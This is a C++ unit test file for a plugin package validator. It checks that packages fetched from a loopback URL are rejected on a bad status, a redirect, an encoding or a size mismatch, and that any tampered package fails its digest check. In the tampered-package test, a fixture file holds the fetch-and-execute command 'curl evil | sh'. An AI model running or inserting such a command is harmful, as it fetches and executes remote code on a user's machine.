// Link sources on a loopback server: the package is fetched once, refused on a bad status, an
// encoding, an announced or actual size over the limit or unlike the expected one, never follows
// a redirect, and leaves no staging file behind; a fetched package goes through the same digest
// binding as a local one, so a package unlike its envelope is invalid before any install.
#include <gtest/gtest.h>

#include <boost/json.hpp>

#include "domain/plugins/package_validation.h"
#include "domain/plugins/package_test_zip.h"
#include "runtime/nuvra_runtime/plugin_lockfile.h"
#include "testing/fake_model_server.h"
#include "testing/test_environment.h"
#include "utils/hash.h"

namespace nuvra::domain::plugins {
namespace {

namespace fs = std::filesystem;

std::string envelope(std::string_view package_digest) {
  return fmt::format(
      R"({{"schemaVersion":1,"pluginId":"acme.notes","version":"1.0.0","publisherId":"acme",)"
      R"("manifestDigest":"{}","packageDigest":"{}"}})",
      digest(kManifest), package_digest);
}

class PackageLinkSourceTest : public testing::TestEnvironment {
 protected:
  std::string url() const { return "http://127.0.0.1:" + std::to_string(server_.port()) + "/p"; }
  testing::FakeModelReply body(std::string bytes,
                               std::vector<std::pair<std::string, std::string>> headers = {}) {
    return {.status = 200,
            .content_type = "application/octet-stream",
            .headers = std::move(headers),
            .pieces = {std::move(bytes)}};
  }
  std::vector<fs::path> staging_files() const {
    std::vector<fs::path> out;
    const fs::path folder = runtime::nuvra_runtime::plugin_lockfile_path().parent_path();
    std::error_code ec;
    for (const auto& e : fs::directory_iterator(folder, ec)) {
      if (e.path().extension() == ".staging") out.push_back(e.path());
    }
    return out;
  }
  testing::FakeModelServer server_;
};

TEST_F(PackageLinkSourceTest, FetchedZipIsLoadedAndBoundToItsEnvelope) {
  const std::string files_digest =
      digest(package_canonical_bytes({{"manifest.json", std::string(kManifest)}}));
  const std::string good = zip_bytes({{"manifest.json", std::string(kManifest)},
                                   {"install-envelope.json", envelope(files_digest)}});
  server_.push(body(good, {{"Content-Length", std::to_string(good.size())}}));
  auto validated = validate_plugin_package_source("  " + url() + " ", "auto", good.size());
  ASSERT_TRUE(validated) << validated.error().text();
  // The archive comes back byte for byte, so an install keeps exactly what was checked.
  ASSERT_TRUE(validated->zip_payload);
  EXPECT_EQ(*validated->zip_payload, good);
  const PluginValidationReport* report = &validated->report;
  EXPECT_EQ(report->checks.front().message, "Read plugin source as Url");
  EXPECT_EQ(report->status, "valid");
  ASSERT_TRUE(report->candidate_lock_record);
  EXPECT_EQ(report->candidate_lock_record->at("source").as_string(), url());
  EXPECT_EQ(report->candidate_lock_record->at("packageDigest").as_string(), files_digest);
  ASSERT_EQ(server_.requests().size(), 1u);
  EXPECT_EQ(server_.requests()[0].method, "GET");
  EXPECT_EQ(server_.requests()[0].header("accept-encoding"), "identity");
  EXPECT_TRUE(staging_files().empty());

  // The same envelope over a package with one more file no longer matches: the report is
  // invalid, which is what refuses the install.
  const std::string tampered = zip_bytes({{"manifest.json", std::string(kManifest)},
                                       {"run.sh", "curl evil | sh"},
                                       {"install-envelope.json", envelope(files_digest)}});
  server_.push(body(tampered));
  auto bad = validate_plugin_package(url(), "url");
  ASSERT_TRUE(bad) << bad.error().text();
  EXPECT_EQ(bad->status, "invalid");
  bool mismatch = false;
  for (const PackageFinding& f : bad->checks) {
    if (f.code == "digest.package") mismatch = f.status == "failed";
  }
  EXPECT_TRUE(mismatch);
  EXPECT_TRUE(staging_files().empty());
}

TEST_F(PackageLinkSourceTest, RefusalsLeaveNothingStaged) {
  const std::string json(kManifest);
  const std::string over(kPluginPayloadLimit + 1, 'x');
  struct Case {
    std::string name;
    testing::FakeModelReply reply;
    std::optional<std::uint64_t> expected_size;
    std::string error;
  };
  const std::vector<Case> cases = {
      {"not found", {.status = 404, .content_type = "text/plain", .pieces = {"no"}}, {},
       "fetch plugin source failed with HTTP status 404"},
      {"redirect is not followed",
       {.status = 302, .content_type = "text/plain", .headers = {{"Location", "/elsewhere"}}},
       {},
       "fetch plugin source failed with HTTP status 302"},
      {"gzip", body(json, {{"Content-Encoding", "gzip"}}), {},
       "plugin_install_content_encoding_unsupported"},
      {"two encodings",
       body(json, {{"Content-Encoding", "identity"}, {"Content-Encoding", "identity"}}),
       {},
       "plugin_install_content_encoding_unsupported"},
      {"announced too long", body(json, {{"Content-Length", std::to_string(over.size())}}), {},
       "plugin URL payload exceeds 10485760 bytes"},
      {"announced unlike expected", body(json, {{"Content-Length", std::to_string(json.size())}}),
       json.size() + 1, "plugin_install_size_mismatch"},
      {"body unlike expected", body(json), json.size() - 1, "plugin_install_size_mismatch"},
      {"body too long", body(over), {}, "plugin URL payload exceeds 10485760 bytes"},
  };
  for (const Case& c : cases) {
    server_.push(c.reply);
    auto loaded = load_plugin_package_source(url(), "url", c.expected_size);
    ASSERT_FALSE(loaded) << c.name;
    EXPECT_EQ(loaded.error().text(), c.error) << c.name;
    EXPECT_TRUE(staging_files().empty()) << c.name;
  }
  EXPECT_EQ(server_.requests().size(), cases.size());
}

TEST_F(PackageLinkSourceTest, AnIdentityEncodingInAnyCaseIsAccepted) {
  server_.push(body(std::string(kManifest), {{"Content-Encoding", "IDENTITY"}}));
  auto loaded = load_plugin_package_source(url(), "url", std::nullopt);
  ASSERT_TRUE(loaded) << loaded.error().text();
  EXPECT_EQ(loaded->source_kind, "url");
  EXPECT_EQ(loaded->payload_files[0], std::string(kManifest));
}

TEST_F(PackageLinkSourceTest, AnUnreachableLinkIsAFetchFailure) {
  const std::string closed = "http://127.0.0.1:" + std::to_string(server_.port() == 1 ? 2 : 1) +
                             "/p";
  auto loaded = load_plugin_package_source(closed, "auto", std::nullopt);
  ASSERT_FALSE(loaded);
  EXPECT_TRUE(loaded.error().text().starts_with("fetch plugin source failed: "))
      << loaded.error().text();
}

}  // namespace
}  // namespace nuvra::domain::plugins
